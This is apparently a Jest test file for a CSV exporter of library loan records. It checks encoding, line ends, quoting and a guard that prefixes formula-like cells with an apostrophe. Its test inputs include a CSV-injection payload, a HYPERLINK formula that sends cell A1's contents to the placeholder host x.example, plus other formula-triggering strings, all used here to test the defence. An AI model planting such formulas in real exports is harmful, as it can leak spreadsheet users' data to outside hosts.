/*
 * Reads the written CSV back with a parser and compares cells, so quoting is checked by its effect
 * and not by its characters. The byte-order mark, the line ends and the formula guard are checked
 * as well.
 */
import Papa from 'papaparse';
import type { KeptLoan } from './history-merge';
import { historyCsv } from './history-export';

const loan = (more: Partial<KeptLoan>): KeptLoan => ({ id: 'a', docNumber: '000205558', loanDate: '20261201', lastSeen: '20261220', ...more });
/** The cells a spreadsheet reads from the file: rows of texts. */
const cells = (csv: string) => Papa.parse<string[]>(csv.replace(/^\uFEFF/, ''), { skipEmptyLines: true }).data;

describe('historyCsv', () => {
  it('writes a heading and one line a loan, days as 2026-12-01, with a byte-order mark and CRLF lines', () => {
    const csv = historyCsv([
      loan({ title: '白夜行', author: '(日)东野圭吾著', callNumber: 'I313.45/2419', returnDate: '20261221' }),
      loan({ docNumber: '000000001', loanDate: '20261110', title: '三体' }),
    ]);
    expect(csv.startsWith('\uFEFF借阅日期,')).toBe(true);
    // The heading, two loans and the empty piece after the closing CRLF make four.
    expect(csv.split('\r\n')).toHaveLength(4);
    expect(cells(csv)).toEqual([
      ['借阅日期', '归还日期', '题名', '著者', '索书号', '记录号', '最后在借日期'],
      ['2026-12-01', '2026-12-21', '白夜行', '(日)东野圭吾著', 'I313.45/2419', '000205558', '2026-12-20'],
      ['2026-11-10', '', '三体', '', '', '000000001', '2026-12-20'],
    ]);
  });

  it.each([
    ['=HYPERLINK("http://x.example/?"&A1,"点我")'],
    ['+1+1'],
    ['-2+3'],
    ['@SUM(A1:A2)'],
    ['  =1+1'],
    ['\t=1+1'],
    ['\r=1+1'],
    ['=1+1\n第二行'],
  ])('a cell that would be a formula (%j) starts with an apostrophe', (title) => {
    const [, row] = cells(historyCsv([loan({ title, author: title })]));
    // The apostrophe goes in front of the text as it was, with its leading blanks and its breaks
    // kept.
    expect(row[2]).toBe(`'${title}`);
    expect(row[3]).toBe(`'${title}`);
  });

  // 1+1=2 gets no apostrophe: it begins with a digit, and the pattern looks only at the start of
  // the text.
  it.each([['书名，含"引号"与, 逗号'], ['<b>测试</b>\n换行'], ['1+1=2']])('a text with quotes, commas or breaks (%j) comes back whole', (title) => {
    expect(cells(historyCsv([loan({ title })]))[1][2]).toBe(title);
  });
});
